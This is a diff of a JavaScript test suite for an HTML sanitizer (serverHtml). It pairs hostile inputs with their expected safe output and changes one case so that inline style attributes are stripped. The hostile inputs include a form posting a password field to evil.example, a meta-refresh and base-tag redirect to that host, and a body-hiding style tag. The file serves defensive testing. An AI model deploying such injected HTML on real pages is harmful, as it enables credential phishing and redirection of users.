@@ -33,7 +33,7 @@ describe('serverHtml', () => {
     ['<style>body{display:none}</style><p>段</p>', '<p>段</p>'],
     ['<form action="https://evil.example"><input name="pw"><button formaction="https://evil.example">提交</button></form>', '提交'],
     ['<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">', ''],
-    ['<div style="color: red" class="lead">红</div>', '<div style="color: red" class="lead">红</div>'],
+    ['<div style="color: red" class="lead">红</div>', '<div class="lead">红</div>'],
     ['<p>一<br>二</p><ul><li>项</li></ul><strong>粗</strong>', '<p>一<br>二</p><ul><li>项</li></ul><strong>粗</strong>'],
     ['<p>a &lt;script&gt; b</p>', '<p>a &lt;script&gt; b</p>'],
   ])('%s', (hostile, safe) => {
